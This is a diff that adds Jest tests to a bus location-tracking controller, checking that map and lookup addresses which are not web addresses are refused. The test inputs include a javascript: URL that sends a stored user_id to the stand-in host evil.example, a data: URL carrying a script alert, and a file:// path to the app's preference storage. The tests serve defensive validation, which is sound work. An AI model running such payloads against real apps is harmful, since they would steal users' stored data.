@@ -148,6 +148,37 @@ describe('the live map lookup', () => {
     }
   });
 
+  it.each([
+    'javascript:fetch("//evil.example/?"+localStorage.getItem("CapacitorStorage.user_id"))',
+    'data:text/html,<script>alert(1)</script>',
+    'file:///data/data/app/shared_prefs/CapacitorStorage.xml',
+    'blob:https://localhost/0b1c',
+    '//track.example.com/live/V1',
+    'track.example.com/live/V1',
+  ])('a map address that is not a web address (%s) loads nothing and looks nothing up', async (mapUrl) => {
+    const calls = fakeSchool({});
+    const c = new LocationTrackingController();
+    const { made, make } = fakeFrame();
+    await c.initialfetchBusLocationforiframe({ ...values(), mapUrl }, make);
+    expect(made).toEqual([]);
+    expect(calls).toEqual([]);
+    expect(c.webViewController).toBeNull();
+    expect(c.store.getState()).toMatchObject({ isLoading: false, mapRefused: true });
+    // Closing the page clears the refusal with the rest.
+    c.clearPage(null);
+    expect(c.store.getState().mapRefused).toBe(false);
+  });
+
+  it('a lookup address that is not a web address is not asked; the map still shows', async () => {
+    const calls = fakeSchool({});
+    const c = new LocationTrackingController();
+    const { made, make } = fakeFrame();
+    await c.initialfetchBusLocationforiframe({ ...values(), baseUrl: 'file:///sdcard/' }, make);
+    expect(made[0]!.frame.loaded).toEqual([values().mapUrl]);
+    expect(calls).toEqual([]);
+    expect(c.store.getState()).toMatchObject({ isLoading: false, mapRefused: false, busLocation: null });
+  });
+
   it('a page closed during its lookup lets no late reply into the next page', async () => {
     const first = deferred<ScriptAnswer>();
     fakeSchool({
